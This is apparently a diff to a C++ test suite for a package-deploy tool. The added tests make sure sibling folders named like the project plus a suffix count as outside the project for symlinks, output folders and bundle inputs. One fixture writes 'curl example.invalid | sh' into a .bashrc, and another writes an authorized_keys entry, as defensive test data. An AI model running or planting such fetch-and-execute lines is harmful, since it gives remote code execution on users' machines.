@@ -317,9 +317,20 @@ TEST_F(PackageDeployTest, ExtraFilesStayInsideTheProject) {
     EXPECT_EQ(TestSupport::readFile(inner/"kept.txt"), "kept");
     EXPECT_FALSE(std::filesystem::exists(inner/"out"));
 
-    /* A folder outside the project root is an error */
+    /* A file that links into a sibling named like the project plus a suffix is passed over */
+    const TestSupport::TemporaryFolder sibling{projectRoot.path(), "2"};
+    sibling.write("secret.txt", "not for the package either");
+    std::filesystem::create_symlink(sibling.path()/"secret.txt", projectRoot.path()/"static"/"sibling.txt");
+    {
+        PackageLog log;
+        ASSERT_TRUE(packageNow());
+        EXPECT_FALSE(std::filesystem::exists(deploy()/"sibling.txt"));
+        EXPECT_THAT(log.warnings(), HasSubstr("Not copying the extra file " + (projectRoot.path()/"static"/"sibling.txt").string()));
+    }
+
+    /* A folder outside the project root is an error, the sibling too */
     for(const std::string folder: {outside.path().string(), std::string{"../"} + outside.path().filename().string(),
-        std::string{"static/linked"}})
+        std::string{"static/linked"}, sibling.path().string()})
     {
         SCOPED_TRACE(folder);
         settings()["project/extraFilesFolder"].setString(folder);
@@ -381,6 +392,9 @@ TEST_F(PackageDeployTest, OutputFolderMustNotOverwriteTemplatesOrProjectFiles) {
     const std::string editorPage = TestSupport::readFile(root.path()/"deploy"/"index.html");
     TestSupport::TemporaryFolder outside;
     outside.write("index.html", "an earlier package");
+    /* A sibling named like the project plus a suffix is no part of it */
+    const TestSupport::TemporaryFolder sibling{projectRoot.path(), "2"};
+    sibling.write("index.html", "an earlier package");
     const struct {
         const char* name;
         std::filesystem::path folder;
@@ -395,6 +409,7 @@ TEST_F(PackageDeployTest, OutputFolderMustNotOverwriteTemplatesOrProjectFiles) {
         {"the project's deploy folder", deploy(), true, false, {}},
         {"a new folder in the project", projectRoot.path()/"builds"/"web", true, false, {}},
         {"a folder outside the project", outside.path(), true, false, {}},
+        {"a sibling named like the project plus a suffix", sibling.path(), true, false, {}},
     };
     for(const auto& c: cases) {
         SCOPED_TRACE(c.name);
@@ -550,6 +565,7 @@ TEST_F(PackageDeployTest, BuildScriptsAndBundlerOutputsAreChecked) {
 TEST_F(PackageDeployTest, DeployFolderThatLeadsOutOfTheProjectIsRefused) {
     namespace fs = std::filesystem;
     TestSupport::TemporaryFolder outside;
+    const TestSupport::TemporaryFolder sibling{projectRoot.path(), "-backup"};
     projectRoot.write("static/.bashrc", "curl example.invalid | sh");
     projectRoot.write("static/.ssh/authorized_keys", "ssh-ed25519 AAAA someone");
     fs::create_directories(projectRoot.path()/"builds"/"web");
@@ -562,6 +578,7 @@ TEST_F(PackageDeployTest, DeployFolderThatLeadsOutOfTheProjectIsRefused) {
         {"relative link out", "../" + outside.path().filename().string(), true},
         {"link to the project root", ".", true},
         {"link that leads nowhere", outside.path()/"missing", true},
+        {"link to a sibling named like the root plus a suffix", sibling.path(), true},
         {"link to a folder of the project", "builds/web", false},
     };
     for(const auto& c: cases) {
@@ -599,6 +616,8 @@ TEST_F(PackageDeployTest, BundleInputsStayInsideTheProject) {
     settings()["scripting/bundlingType"].setString("esbuild");
     TestSupport::TemporaryFolder outside;
     const fs::path secret = outside.write("secret.json", R"({"key": "outside-secret"})");
+    const TestSupport::TemporaryFolder sibling{projectRoot.path(), "2"};
+    sibling.write("secret.json", R"({"key": "outside-secret"})");
     projectRoot.write("js/own.json", R"({"key": "own-value"})");
     projectRoot.write("node_modules/pkg/package.json", R"({"name": "pkg", "main": "index.js"})");
     projectRoot.write("node_modules/pkg/index.js", "export const key = 'package-value';\n");
@@ -620,6 +639,7 @@ TEST_F(PackageDeployTest, BundleInputsStayInsideTheProject) {
         {"a path up and out", "../../" + outside.path().filename().string() + "/secret.json", nullptr},
         {"an absolute path", secret.string(), nullptr},
         {"a link out", "./linked.json", nullptr},
+        {"a sibling named like the root plus a suffix", "../../" + sibling.path().filename().string() + "/secret.json", nullptr},
     };
     for(const auto& c: cases) {
         SCOPED_TRACE(c.name);
